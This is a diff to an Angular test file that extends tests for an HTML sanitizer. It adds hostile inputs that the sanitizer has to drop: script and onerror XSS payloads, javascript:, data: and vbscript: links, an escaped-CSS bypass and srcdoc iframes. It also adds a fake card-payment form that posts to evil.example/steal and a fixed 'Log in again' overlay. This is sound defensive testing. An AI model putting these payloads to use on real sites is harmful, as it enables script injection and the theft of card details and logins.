@@ -3,11 +3,13 @@ import { DomSanitizer } from '@angular/platform-browser';
 import { LanguageService } from '../language.service';
 import { DateFormatPipe } from './date-format.pipe';
 import { InitialPipe } from './initial.pipe';
-import { SafeHtmlPipe, cleanHtml } from './safe-html.pipe';
+import { EMBED_SANDBOX, SafeHtmlPipe, cleanHtml } from './safe-html.pipe';
 import { TimesagoPipe } from './timesago.pipe';
 
 function inLanguage<T>(language: string, make: () => T): T {
-  TestBed.configureTestingModule({ providers: [{ provide: LanguageService, useValue: { language: () => language } }] });
+  TestBed.configureTestingModule({
+    providers: [{ provide: LanguageService, useValue: { language: () => language } }],
+  });
   return TestBed.runInInjectionContext(make);
 }
 
@@ -33,13 +35,90 @@ describe('SafeHtmlPipe', () => {
     expect(html).toContain('<b>there</b>');
   });
 
+  const parse = (html: string) => {
+    const box = document.createElement('div');
+    box.innerHTML = cleanHtml(html);
+    return box;
+  };
+
   it.each([
     ['a script', '<p>x</p><script>alert(1)</script>', /script|alert/],
     ['an event handler', '<img src="a.png" onerror="alert(1)">', /onerror|alert/],
     ['a javascript: link', '<a href="javascript:alert(1)">go</a>', /javascript:/],
-    ['a frame', '<iframe src="https://evil.example"></iframe>', /iframe/],
+    ['a data: link', '<a href="data:text/html,<b>x</b>">go</a>', /href/],
+    ['a style sheet', '<style>ion-app{display:none}</style><p>x</p>', /<style|display/],
+    [
+      'a fake card form',
+      '<form action="https://evil.example/steal" method="post"><input name="card"><select><option>1</option></select><textarea></textarea><button>Pay</button></form>',
+      /<form|<input|<select|<textarea|<button|evil\.example/,
+    ],
+    [
+      'a fixed overlay',
+      '<div style="position: fixed; inset: 0; z-index: 9999">Log in again</div>',
+      /position|z-index/,
+    ],
+    ['an escaped position', '<div style="posit\\69 on: fixed">x</div>', /fixed/],
+    ['a frame from plain http', '<iframe src="http://video.example/embed/1"></iframe>', /iframe/],
+    [
+      'a frame with inline content',
+      '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
+      /iframe|alert/,
+    ],
+    ['a javascript: frame', '<iframe src="javascript:alert(1)"></iframe>', /iframe|alert/],
   ])('drops %s', (_, html, forbidden) => {
     expect(cleanHtml(html)).not.toMatch(forbidden);
+  });
+
+  it.each([
+    [
+      'formatting',
+      '<h3>Day <em>one</em></h3><ul><li><b>Keynote</b></li></ul><table><tbody><tr><td>09:00</td></tr></tbody></table>',
+    ],
+    ['a picture', '<img src="https://cdn.example/stage.jpg" alt="Stage" width="200">'],
+    [
+      'harmless styles',
+      '<p style="color: red; background-position: center; margin-top: 4px">x</p>',
+    ],
+  ])('keeps %s as written', (_, html) => {
+    expect(cleanHtml(html)).toBe(html);
+  });
+
+  it('keeps the rest of a style once position and z-index are gone', () => {
+    const p = parse(
+      '<p style="color: blue; position: absolute; z-index: 3; top: 0">x</p>',
+    ).querySelector('p')!;
+    expect(p.style.color).toBe('blue');
+    expect(p.style.position).toBe('');
+    expect(p.style.zIndex).toBe('');
+  });
+
+  it.each([
+    ['https://moventix.example/agenda', true],
+    ['http://moventix.example/agenda', true],
+    ['mailto:a@b.example', false],
+    ['vbscript:msgbox(1)', false],
+  ])('a link to %s is kept as a link: %s, opened in a new window without opener', (href, kept) => {
+    const a = parse(`<a href="${href}" target="_self">more</a>`).querySelector('a')!;
+    expect(a.textContent).toBe('more');
+    if (kept) {
+      expect(a.getAttribute('href')).toBe(href);
+      expect(a.getAttribute('target')).toBe('_blank');
+      expect(a.getAttribute('rel')).toBe('noopener noreferrer');
+    } else {
+      expect(a.hasAttribute('href')).toBe(false);
+    }
+  });
+
+  it('keeps an https video embed in a sandboxed frame, its own permissions dropped', () => {
+    const frame = parse(
+      '<iframe src="https://www.youtube.com/embed/abc" width="560" height="315" allowfullscreen sandbox="allow-top-navigation allow-forms" name="x" allow="camera"></iframe>',
+    ).querySelector('iframe')!;
+    expect(frame.getAttribute('src')).toBe('https://www.youtube.com/embed/abc');
+    expect(frame.getAttribute('width')).toBe('560');
+    expect(frame.hasAttribute('allowfullscreen')).toBe(true);
+    expect(frame.getAttribute('sandbox')).toBe(EMBED_SANDBOX);
+    expect(frame.getAttribute('allow')).not.toContain('camera');
+    expect(frame.hasAttribute('name')).toBe(false);
   });
 
   it('hands the cleaned text to the sanitizer as trusted', () => {
